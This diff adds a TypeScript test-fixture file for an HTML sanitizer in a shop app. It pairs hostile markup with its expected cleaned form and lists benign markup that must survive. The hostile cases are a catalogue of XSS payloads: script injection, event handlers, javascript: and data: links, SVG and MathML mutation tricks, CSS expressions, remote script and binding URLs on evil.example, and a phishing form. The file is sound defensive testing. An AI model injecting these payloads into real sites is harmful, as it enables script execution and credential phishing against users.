@@ -1,0 +1,222 @@
+/**
+ * Markup an article or a settings text may bring, with what the app shows of it. The hostile
+ * cases are what a compromised or careless editor could leave in WordPress; the friendly ones
+ * are what the retailer's texts really carry and must survive unchanged.
+ */
+export interface MarkupCase {
+  readonly name: string;
+  readonly dirty: string;
+  readonly clean: string;
+}
+
+export const hostileMarkup: readonly MarkupCase[] = [
+  // Scripts
+  { name: 'script element', dirty: '<p>Hallo</p><script>alert(1)</script>', clean: '<p>Hallo</p>' },
+  {
+    name: 'upper-case external script',
+    dirty: '<SCRIPT SRC=//evil.example/x.js></SCRIPT><p>x</p>',
+    clean: '<p>x</p>',
+  },
+  {
+    name: 'script split by a script',
+    dirty: '<scr<script>ipt>alert(1)</scr</script>ipt>',
+    clean: 'ipt&gt;alert(1)ipt&gt;',
+  },
+  { name: 'script inside a template', dirty: '<template><script>alert(1)</script></template>', clean: '' },
+  {
+    name: 'object and embed',
+    dirty: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
+    clean: '',
+  },
+  {
+    name: 'meta refresh and base',
+    dirty:
+      '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/">',
+    clean: '',
+  },
+
+  // Event handlers
+  { name: 'image onerror', dirty: '<img src="x" onerror="alert(1)">', clean: '<img src="x">' },
+  { name: 'upper-case handler', dirty: '<IMG SRC="x" ONERROR="alert(1)">', clean: '<img src="x">' },
+  { name: 'unterminated tag with a handler', dirty: '<img src=x onerror=alert(1)//', clean: '' },
+  {
+    name: 'span onclick',
+    dirty: '<span onclick="alert(1)">oder hier</span>',
+    clean: '<span>oder hier</span>',
+  },
+  {
+    name: 'details ontoggle',
+    dirty: '<details open ontoggle="alert(1)"><summary>x</summary></details>',
+    clean: '<details open=""><summary>x</summary></details>',
+  },
+  {
+    name: 'media source onerror',
+    dirty: '<video><source onerror="alert(1)"></video>',
+    clean: '<video><source></video>',
+  },
+  {
+    name: 'handler beside a styled link',
+    dirty: '<a href="https://x.example/" onmouseover="alert(1)" style="color: red">x</a>',
+    clean: '<a href="https://x.example/" style="color: red">x</a>',
+  },
+
+  // Link addresses
+  {
+    name: 'javascript: link',
+    dirty: '<a href="javascript:alert(1)">Hier klicken</a>',
+    clean: '<a>Hier klicken</a>',
+  },
+  {
+    name: 'mixed-case javascript: with a blank',
+    dirty: '<a href=" JaVaScRiPt:alert(1)">x</a>',
+    clean: '<a>x</a>',
+  },
+  {
+    name: 'javascript: with an encoded tab',
+    dirty: '<a href="jav&#x09;ascript:alert(1)">x</a>',
+    clean: '<a>x</a>',
+  },
+  {
+    name: 'javascript: with an encoded letter',
+    dirty: '<a href="&#106;avascript:alert(1)">x</a>',
+    clean: '<a>x</a>',
+  },
+  {
+    name: 'data: document link',
+    dirty: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
+    clean: '<a>x</a>',
+  },
+  { name: 'vbscript: link', dirty: '<a href="vbscript:msgbox(1)">x</a>', clean: '<a>x</a>' },
+  {
+    name: 'relative link into the app',
+    dirty: '<a href="/wordpress/filialen/">Filialen</a>',
+    clean: '<a>Filialen</a>',
+  },
+  {
+    name: 'link target',
+    dirty: '<a href="https://x.example/" target="_top" rel="noopener">x</a>',
+    clean: '<a href="https://x.example/" rel="noopener">x</a>',
+  },
+  {
+    name: 'the app’s own link attribute',
+    dirty:
+      '<a href="https://shop.example/" data-open-url="javascript:alert(1)">Shop</a><span data-open-url="https://evil.example/">x</span>',
+    clean: '<a href="https://shop.example/">Shop</a><span>x</span>',
+  },
+
+  // Embedded frames
+  { name: 'javascript: frame', dirty: '<iframe src="javascript:alert(1)"></iframe>', clean: '' },
+  {
+    name: 'data: frame',
+    dirty: '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
+    clean: '',
+  },
+  { name: 'frame into the app', dirty: '<iframe src="/wp-admin/"></iframe>', clean: '' },
+  { name: 'frame without an address', dirty: '<iframe></iframe><p>x</p>', clean: '<p>x</p>' },
+  {
+    name: 'frame with an inline document',
+    dirty: '<iframe srcdoc="<script>alert(1)</script>" src="https://video.example/embed/1"></iframe>',
+    clean: '<iframe src="https://video.example/embed/1"></iframe>',
+  },
+  {
+    name: 'frame onload',
+    dirty: '<iframe src="https://video.example/embed/1" onload="alert(1)"></iframe>',
+    clean: '<iframe src="https://video.example/embed/1"></iframe>',
+  },
+
+  // SVG and MathML
+  {
+    name: 'svg onload',
+    dirty: '<svg onload="alert(1)"><circle r="5"></circle></svg>',
+    clean: '<svg><circle r="5"></circle></svg>',
+  },
+  { name: 'svg script', dirty: '<svg><script>alert(1)</script></svg>', clean: '<svg></svg>' },
+  {
+    name: 'svg javascript: link',
+    dirty: '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+    clean: '<svg><a><text>x</text></a></svg>',
+  },
+  {
+    name: 'svg animation that sets a link',
+    dirty:
+      '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>x</text></a></svg>',
+    clean: '<svg><a><text>x</text></a></svg>',
+  },
+  {
+    name: 'frame in a foreign object',
+    dirty: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
+    clean: '<svg></svg>',
+  },
+  {
+    name: 'MathML link',
+    dirty: '<math><a xlink:href="javascript:alert(1)">x</a></math>',
+    clean: '<math></math>',
+  },
+  {
+    name: 'MathML namespace confusion',
+    dirty: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+    clean: '<math><mtext><table></table></mtext></math>',
+  },
+  {
+    name: 'noscript attribute breakout',
+    dirty: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
+    clean: '',
+  },
+  {
+    name: 'link fostered out of a table into another link',
+    dirty: '<a href="https://a.example/">a<table><a href="https://b.example/">b</a></table></a>',
+    clean: '<a href="https://a.example/">a</a><a href="https://b.example/">b</a><table></table>',
+  },
+
+  // Styling
+  { name: 'style expression', dirty: '<p style="width: expression(alert(1))">x</p>', clean: '<p>x</p>' },
+  {
+    name: 'expression split by a comment',
+    dirty: '<p style="width: exp/**/ression(alert(1))">x</p>',
+    clean: '<p>x</p>',
+  },
+  {
+    name: 'expression with a CSS escape',
+    dirty: '<p style="width: \\65 xpression(alert(1))">x</p>',
+    clean: '<p>x</p>',
+  },
+  {
+    name: 'javascript: background',
+    dirty: '<div style="background:url(javascript:alert(1))">x</div>',
+    clean: '<div>x</div>',
+  },
+  {
+    name: 'binding',
+    dirty: '<div style="-moz-binding: url(https://evil.example/x.xml#x)">x</div>',
+    clean: '<div>x</div>',
+  },
+  {
+    name: 'style sheet for the whole app',
+    dirty: '<style>body{display:none}</style><p>x</p>',
+    clean: '<p>x</p>',
+  },
+
+  // Forms and DOM clobbering
+  {
+    name: 'phishing form',
+    dirty: '<form action="https://evil.example"><input name="pin"><button>Senden</button></form>',
+    clean: 'Senden',
+  },
+  {
+    name: 'names that shadow document members',
+    dirty: '<img id="cookie" name="getElementById" src="https://shop.example/a.jpg">',
+    clean: '<img src="https://shop.example/a.jpg">',
+  },
+];
+
+export const friendlyMarkup: readonly string[] = [
+  '<p><img src="https://shop.example/lookbook.jpg" alt="Lookbook" width="800" height="450" style="border-radius: 4px"></p>',
+  '<iframe src="https://www.youtube.com/embed/abc" width="560" height="315" frameborder="0" allow="autoplay; encrypted-media" allowfullscreen=""></iframe>',
+  '<a href="https://shop.example/">Shop</a> <a href="mailto:service@shop.example">Mail</a> <a href="tel:+498912345">Anruf</a> ' +
+    '<a href="itms-apps://itunes.apple.com/app/id1">App Store</a> <a href="market://details?id=shop">Play</a>',
+  '<p style="color: rgb(200, 0, 0); text-align: center">Sommer‑Sale &amp; mehr: bis zu 50&nbsp;% – <strong>jetzt</strong> <em>zugreifen</em></p>',
+  '<table><tbody><tr><td style="padding: 4px">Größe</td><td>38</td></tr></tbody></table><ul><li>Kleider</li><li>Shirts</li></ul>',
+  '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
+  '<svg viewBox="0 0 10 10"><a xlink:href="https://shop.example/"><circle cx="5" cy="5" r="4" fill="red"></circle></a></svg>',
+  '<figure class="wp-block-image"><img src="https://shop.example/a.jpg" data-id="17" loading="lazy"><figcaption>Neu</figcaption></figure>',
+];
